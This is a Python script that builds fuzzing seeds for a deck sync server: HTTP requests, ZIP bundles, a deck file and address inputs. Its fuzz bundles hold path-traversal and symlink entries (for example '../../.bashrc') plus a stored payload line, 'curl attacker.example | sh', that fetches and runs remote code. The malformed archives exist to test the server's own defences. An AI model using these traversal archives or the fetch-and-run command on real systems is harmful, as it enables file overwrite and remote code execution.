#!/usr/bin/env python3
"""Writes starting inputs for the fuzz targets into OUT_DIR/<target>/: requests for each
route (with "@T@" for the session token), bundles made by Python's zipfile (some patched to
reach the entry and record checks), a deck file, and typed addresses and forms.

Usage: fuzz/make_seeds.py OUT_DIR
"""
import hashlib
import io
import os
import struct
import sys
import zipfile

# The test producers' unseekable stream, so that zipfile writes data descriptors.
sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "tests", "sync"))
from make_bundle_zip import Pipe  # noqa: E402

DECK = "deck_version=2\ntitle=Words\n:::\nto eat\n---\ncomer\n=1=\nto drink\n---\nbeber\n"
UUID = "4f9a2c1e-8b7d-4e3a-9c5b-1d2e3f4a5b6c"


def bundle(study_history):
    buffer = io.BytesIO()
    with zipfile.ZipFile(buffer, "w", zipfile.ZIP_DEFLATED) as archive:
        archive.writestr("Words.feruna-deck", DECK)
        archive.writestr("Words/audio/a.mp3", b"ID3" + bytes(range(64)))
        archive.writestr("Words/audio-manifest.tsv", "version\t1\naudio/a.mp3\tcomer\n")
        if study_history:
            archive.writestr("Words.reviews.sqlite3", b"SQLite format 3\x00" + b"r" * 64)
    return buffer.getvalue()


def entry_check_bundles():
    """Bundles that reach the entry checks: a symbolic link, a local header that names
    another path than the directory, and a file path that is also a directory prefix."""
    def build(extra):
        buffer = io.BytesIO()
        with zipfile.ZipFile(buffer, "w", zipfile.ZIP_DEFLATED) as archive:
            archive.writestr("Words.feruna-deck", DECK)
            extra(archive)
        return buffer.getvalue()

    def link(archive):
        info = zipfile.ZipInfo("Words/link.mp3")
        info.external_attr = 0o120777 << 16
        archive.writestr(info, "../../../escaped_target")

    def slip(archive):
        archive.writestr("Words/xxxxxxxxxxxxx.mp3", b"ID3")

    def prefix(archive):
        archive.writestr("Words/a.mp3", b"ID3")
        archive.writestr("Words/a.mp3/b.mp3", b"ID3")

    slipped = bytearray(build(slip))
    local = slipped.index(b"Words/xxxxxxxxxxxxx.mp3")  # the local header comes first
    slipped[local:local + 23] = b"../../../local_slip.mp3"
    return [build(link), bytes(slipped), build(prefix)]


def layout_bundle(stream=False, zip64=False, hidden=()):
    """A content bundle, and the local header offset of each entry by name."""
    target = Pipe() if stream else io.BytesIO()
    entries = [("Words.feruna-deck", DECK.encode(), zipfile.ZIP_DEFLATED),
               ("Words/a.mp3", b"ID3" + bytes(range(64)), zipfile.ZIP_DEFLATED),
               ("Words/b.wav", b"RIFF", zipfile.ZIP_STORED)]
    for position, name in hidden:
        entries.insert(position, (name, b"curl attacker.example | sh\n", zipfile.ZIP_STORED))
    with zipfile.ZipFile(target, "w") as archive:
        for name, data, method in entries:
            info = zipfile.ZipInfo(name, date_time=(2024, 5, 6, 7, 8, 10))
            info.compress_type = method
            with archive.open(info, "w", force_zip64=zip64) as out:
                out.write(data)
        offsets = {info.filename: info.header_offset for info in archive.infolist()}
    data = target.data if stream else target.getvalue()
    return bytearray(data), offsets


def relaid(data, unlisted=(), insert_at=None, inserted=b""):
    """The archive without the directory records of the `unlisted` offsets, with `inserted`
    put at `insert_at` and every offset moved to match."""
    end = data.rindex(b"PK\x05\x06")
    count, _, directory = struct.unpack_from("<HII", data, end + 10)

    def moved(offset):
        return offset + len(inserted) if insert_at is not None and offset >= insert_at else offset

    records, pos = bytearray(), directory
    for _ in range(count):
        name_len, extra_len, comment_len = struct.unpack_from("<HHH", data, pos + 28)
        record = bytearray(data[pos:pos + 46 + name_len + extra_len + comment_len])
        (offset,) = struct.unpack_from("<I", record, 42)
        if offset not in unlisted:
            struct.pack_into("<I", record, 42, moved(offset))
            records += record
        pos += len(record)
    kept = count - len(unlisted)
    end_record = bytearray(data[end:])
    struct.pack_into("<HHII", end_record, 8, kept, kept, len(records), moved(directory))
    head = bytes(data[:directory])
    if insert_at is not None:
        head = head[:insert_at] + inserted + head[insert_at:]
    return head + bytes(records) + bytes(end_record)


def record_layout_bundles():
    """Bundles whose local records are not exactly the listed entries: hidden records in
    the middle, in front and after the last entry, a stub in front, a gap, local headers and
    data descriptors that disagree with the directory; and the data descriptor and ZIP64
    forms real producers write."""
    seeds = []
    for position in (1, 0, 3):
        data, offsets = layout_bundle(hidden=[(position, "../../.bashrc")])
        seeds.append(relaid(data, unlisted={offsets["../../.bashrc"]}))
    data, offsets = layout_bundle(stream=True, hidden=[(2, "../../.bashrc")])
    seeds.append(relaid(data, unlisted={offsets["../../.bashrc"]}))
    data, offsets = layout_bundle()
    seeds.append(relaid(data, insert_at=0, inserted=b"MZ\x90\x00stub"))
    seeds.append(relaid(data, insert_at=offsets["Words/b.wav"], inserted=bytes(16)))
    for field, place, value in (("method", 8, 0), ("crc", 14, 7), ("size", 22, 9)):
        patched = bytearray(data)
        struct.pack_into("<H" if field == "method" else "<I", patched,
                         offsets["Words/a.mp3"] + place, value)
        seeds.append(bytes(patched))
    streamed, offsets = layout_bundle(stream=True, zip64=True)
    seeds.append(bytes(streamed))
    wrong_descriptor = bytearray(streamed)
    local = offsets["Words/b.wav"]
    name_len, extra_len = struct.unpack_from("<HH", streamed, local + 26)
    descriptor = local + 30 + name_len + extra_len + len(b"RIFF")  # stored data
    struct.pack_into("<I", wrong_descriptor, descriptor + 4, 3)  # CRC-32, after the signature
    seeds.append(bytes(wrong_descriptor))
    seeds.append(bytes(layout_bundle(zip64=True)[0]))
    return seeds


def request(method, target, headers=(), body=b""):
    lines = [f"{method} {target} HTTP/1.1", "Host: sync.example"] + list(headers)
    if body or method == "POST":
        lines.append(f"Content-Length: {len(body)}")
    return ("\r\n".join(lines) + "\r\n\r\n").encode() + body


def requests():
    study = bundle(True)
    digest = "sha256:" + hashlib.sha256(study).hexdigest()
    auth = "Authorization: Bearer @T@"
    form = "Content-Type: application/x-www-form-urlencoded"
    return [
        request("GET", "/"), request("GET", "/privacy"), request("GET", "/api/v1/privacy"),
        request("GET", "/api/v1/quota", [auth]), request("GET", "/api/v1/me/decks", [auth]),
        request("GET", f"/api/v1/decks/{UUID}"),
        request("GET", f"/api/v1/decks/{UUID}/download?kind=owner-study-history", [auth]),
        request("POST", f"/api/v1/decks/{UUID}/upload",
                [auth, "X-Feruna-Visibility: public", f"X-Feruna-Study-History-Hash: {digest}",
                 f"X-Feruna-Study-History-Length: {len(study)}"], study),
        request("DELETE", f"/api/v1/decks/{UUID}", [auth]),
        request("POST", "/api/v1/auth/logout", [auth]),
        request("POST", "/api/v1/auth/fedi/browser-start"),
        request("POST", "/api/v1/auth/fedi/poll", ["X-Feruna-Login-Token: abc"]),
        request("GET", "/auth/fedi/register?login_token=abc"),
        request("POST", "/auth/fedi/register", [form],
                b"login_token=abc&fedi_instance=%40ada%40social.example&privacy_acceptance=yes"),
        request("GET", "/auth/fedi/callback?state=abc&code=x"),
        request("POST", "/auth/fedi/delete", [form],
                b"fedi_account=%40ada%40social.example&deletion_confirmation=yes"),
    ]


def main():
    out = sys.argv[1]
    seeds = {
        "request_fuzz": requests(),
        "bundle_fuzz": [bundle(False), bundle(True) + b"\x01", *entry_check_bundles(),
                        *record_layout_bundles()],
        "deck_file_fuzz": [DECK.encode()],
        "text_input_fuzz": [b"https://social.example:443/path?q#f", b"@ada@social.example",
                            b"a=1&b=%41+c", b"http://[::1]/"],
    }
    for target, inputs in seeds.items():
        os.makedirs(os.path.join(out, target), exist_ok=True)
        for number, data in enumerate(inputs):
            with open(os.path.join(out, target, f"seed-{number}"), "wb") as seed:
                seed.write(data)


if __name__ == "__main__":
    main()
